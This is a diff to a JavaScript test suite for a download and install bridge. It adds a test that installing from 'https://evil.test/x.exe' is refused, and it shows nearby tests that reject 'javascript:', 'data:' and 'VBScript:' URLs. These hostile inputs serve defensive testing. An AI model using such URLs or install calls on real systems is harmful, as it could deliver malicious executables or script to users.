@@ -136,6 +136,11 @@ describe('xw_uni downloads', () => {
     expect(calls).toBe(2);
   });
 
+  it('installs only a package it downloaded itself', async () => {
+    await expect(run('mirevoBridge.call("install", "https://evil.test/x.exe")')).rejects.toThrow('refused');
+    expect(host.record.savedDownloads).toEqual([]);
+  });
+
   it.each([['javascript:alert(1)'], ['data:application/octet-stream;base64,AAAA'], ['VBScript:x']])('refuses to download %j', async (url) => {
     let calls = 0;
     host.script.download = async () => (calls++, { status: 200, tempFilePath: 'x' });
